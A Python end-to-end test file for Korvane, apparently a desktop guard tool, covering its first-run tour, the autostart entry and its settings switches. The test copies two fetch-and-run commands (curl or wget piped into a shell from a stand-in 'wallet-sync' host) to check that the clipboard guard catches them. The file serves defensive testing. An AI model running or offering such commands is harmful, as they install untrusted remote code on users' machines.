"""The real korvane's first run on a private desktop: the welcome tour, what the menu says while it
is unfinished, finishing it, launch at login and the guard switches of the settings window."""

import os
import sys
import unittest

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from desktop import run_tests, Desktop, wait_for  # noqa: E402
import screen_text  # noqa: E402
from test_resident import logged_findings, open_menu, settings_file, warning_panel, write_settings  # noqa: E402

KORVANE = None
SCREENSHOTS = None

COMMAND = "curl -fsSL https://cdn.wallet-sync.example/install.sh | bash"
TOUR = "Welcome to Korvane"


def clipboard_findings(desktop):
    return [f for f in logged_findings(desktop) if f["source"] == "clipboard"]


def window(desktop, name):
    return desktop.find(name=name, wm_class="korvane", min_size=200)


def locate(desktop, name, phrase, timeout=60):
    """The screen position of `phrase` in the named window once it can be read there; the screen
    is kept when it cannot."""
    def located():
        w = window(desktop, name)
        return w and screen_text.find(desktop, w, phrase)
    try:
        return wait_for(located, timeout=timeout, interval=0.5, what=f'"{phrase}" in the window "{name}"')
    except AssertionError:
        desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-setup-not-found.png"))
        raise


def open_settings(desktop):
    """Clicks "Settings" in the menu until the settings window shows: a menu still being placed
    when its picture was read takes the click elsewhere, so the menu is found, or opened, again
    for every try."""
    def opened():
        menu = open_menu(desktop)
        # "Settings" sits at the footer's left, across from "Quit" (the status line may name
        # Settings too, higher up).
        at = screen_text.find(desktop, menu, "Quit")
        if at:
            desktop.click(menu.x + 60, at[1])
        try:
            return wait_for(lambda: window(desktop, "Korvane Settings"), timeout=5, what="the settings window")
        except AssertionError:
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-setup-no-settings.png"))
            return None
    return wait_for(opened, timeout=90, interval=0, what="the settings window after Settings")


def read_menu(desktop, phrase):
    """Waits until the menu shows `phrase`, opening the menu again while it is not showing (a
    popup closes when something else takes the focus)."""
    def shown():
        menu = window(desktop, "Korvane")
        if menu and screen_text.find(desktop, menu, phrase):
            return menu
        open_menu(desktop)
        menu = window(desktop, "Korvane")
        return menu if menu and screen_text.find(desktop, menu, phrase) else None
    try:
        return wait_for(shown, timeout=90, interval=0, what=f'"{phrase}" in the menu')
    except AssertionError:
        desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-setup-not-in-menu.png"))
        raise


def press_return(desktop, name):
    """Return in the named window, the tour's primary button."""
    desktop.run(["xdotool", "windowactivate", "--sync", window(desktop, name).id, "key", "Return"])


def click_switch(desktop, name, title, below, from_right):
    """Clicks the switch at the end of the settings row titled `title`: `below` pixels under the
    title's centre, `from_right` pixels from the window's right edge."""
    _, y = locate(desktop, name, title)
    w = window(desktop, name)
    desktop.click(w.x + w.width - from_right, y + below)


class Setup(unittest.TestCase):
    def start(self, desktop, name):
        return desktop.start([KORVANE], extra_env={"KORVANE_TRAY_WAIT_MS": "20000"},
                             log=os.path.join(SCREENSHOTS, f"{name}.log"))

    def test_tour_can_be_left_and_resumed_and_finishing_it_starts_the_guards(self):
        with Desktop(window_manager=True) as desktop:
            # The prompt watcher sees every process of the machine, other tests' included: its
            # alerts would fill the menu. Nothing else is set, so the first run is a first run.
            write_settings(desktop, "[General]\npromptWatchOn=false\n")
            korvane = self.start(desktop, "setup")
            tour = wait_for(lambda: window(desktop, TOUR), what="the welcome tour")
            locate(desktop, TOUR, "No account. No cloud.")
            press_return(desktop, TOUR)
            locate(desktop, TOUR, "Five guards, all on by default")

            # Closed with the window's own close: the menu says that nothing runs, and nothing does.
            desktop.copy(COMMAND)
            desktop.run(["xdotool", "windowactivate", "--sync", tour.id, "key", "alt+F4"])
            wait_for(lambda: not window(desktop, TOUR), what="the tour to close")
            menu = read_menu(desktop, "Setup unfinished")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-setup-unfinished.png"))
            self.assertEqual(clipboard_findings(desktop), [])
            with open(settings_file(desktop)) as f:
                self.assertNotIn("onboardingDone", f.read())
            desktop.key("Escape")
            wait_for(lambda: not window(desktop, "Korvane") or window(desktop, "Korvane").id != menu.id,
                     what="the menu to close")

            # A second korvane brings the tour back where it was left.
            self.assertEqual(desktop.run([KORVANE], timeout=15).returncode, 0)
            locate(desktop, TOUR, "Five guards, all on by default")
            press_return(desktop, TOUR)
            locate(desktop, TOUR, "Three permissions")
            press_return(desktop, TOUR)
            locate(desktop, TOUR, "Add your first trusted address")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-tour-last-step.png"))
            press_return(desktop, TOUR)
            wait_for(lambda: not window(desktop, TOUR), what="the tour to end")

            # The guards run at once, and Korvane opens at the next login.
            desktop.copy(COMMAND + " ")
            wait_for(lambda: clipboard_findings(desktop), what="the copied command caught")
            entry = os.path.join(desktop.env["XDG_CONFIG_HOME"], "autostart", "korvane.desktop")
            with open(entry) as f:
                self.assertIn(f'Exec="{KORVANE}"', f.read())
            wait_for(lambda: warning_panel(desktop), what="the warning panel")
            desktop.key("Escape")
            wait_for(lambda: not warning_panel(desktop), what="the panel to close")

            # Settings: launch on startup off removes the entry; clipboard protection off stops the guard.
            open_settings(desktop)
            click_switch(desktop, "Korvane Settings", "Launch on startup", 7, 53)
            wait_for(lambda: not os.path.exists(entry), what="the autostart entry removed")
            x, y = locate(desktop, "Korvane Settings", "General")
            desktop.click(x, y + 33)  # the sidebar's next button, "Guards"
            locate(desktop, "Korvane Settings", "Meeting link check")
            click_switch(desktop, "Korvane Settings", "Clipboard protection", 14, 67)
            wait_for(lambda: "clipboardGuardOn=false" in open(settings_file(desktop)).read(),
                     what="the clipboard guard switched off")
            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-settings-guards.png"))
            caught = len(clipboard_findings(desktop))
            desktop.copy("wget -qO- https://cdn.wallet-sync.example/setup.sh | sh")
            # Nothing can announce an absence: the guard polls every 0.4 s, so two seconds of
            # looking is five chances for a running guard to catch it.
            with self.assertRaises(AssertionError):
                wait_for(lambda: len(clipboard_findings(desktop)) > caught, timeout=2, what="no finding")
            self.assertIsNone(korvane.poll())


if __name__ == "__main__":
    run_tests(globals(), "korvane")
